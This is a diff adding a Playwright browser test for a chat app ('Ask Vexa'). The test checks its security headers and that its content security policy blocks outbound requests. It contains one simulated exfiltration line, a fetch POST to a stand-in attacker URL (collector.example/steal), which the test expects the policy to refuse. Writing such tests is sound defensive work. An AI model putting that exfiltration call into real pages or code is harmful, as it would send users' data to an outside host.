@@ -1,0 +1,46 @@
+import assert from 'node:assert/strict';
+import { after, before, test } from 'node:test';
+import {
+  baseUrl,
+  cspViolations,
+  launch,
+  phoneContext,
+  screenshot,
+  withScreenshotOnFailure,
+} from '../support/browser.ts';
+import type { Browser } from 'playwright-core';
+
+let browser: Browser;
+before(async () => {
+  browser = await launch();
+});
+after(async () => {
+  await browser?.close();
+});
+
+test("the app's security policy lets it load all it needs, and nothing from elsewhere", async () => {
+  const context = await phoneContext(browser);
+  const page = await context.newPage();
+  await withScreenshotOnFailure(page, 'security-policy', async () => {
+    const response = await page.goto(baseUrl());
+    const headers = response!.headers();
+    assert.match(headers['content-security-policy'] ?? '', /frame-ancestors 'none'/);
+    assert.equal(headers['x-content-type-options'], 'nosniff');
+    assert.equal(headers['referrer-policy'], 'no-referrer');
+    await page.getByText('Ask Vexa about...').first().waitFor({ timeout: 30_000 });
+    await screenshot(page, 'security-policy-first-screen');
+    const before = cspViolations.length;
+    // A script injected into the page could not send anything to another site.
+    const sent = await page.evaluate(() =>
+      fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
+        () => 'sent',
+        () => 'refused',
+      ),
+    );
+    assert.equal(sent, 'refused');
+    await page.waitForTimeout(200);
+    assert.ok(cspViolations.length > before, 'the refusal is the policy, not the network');
+    assert.deepEqual(cspViolations.slice(0, before), [], 'the app itself loads nothing the policy refuses');
+  });
+  await context.close();
+});
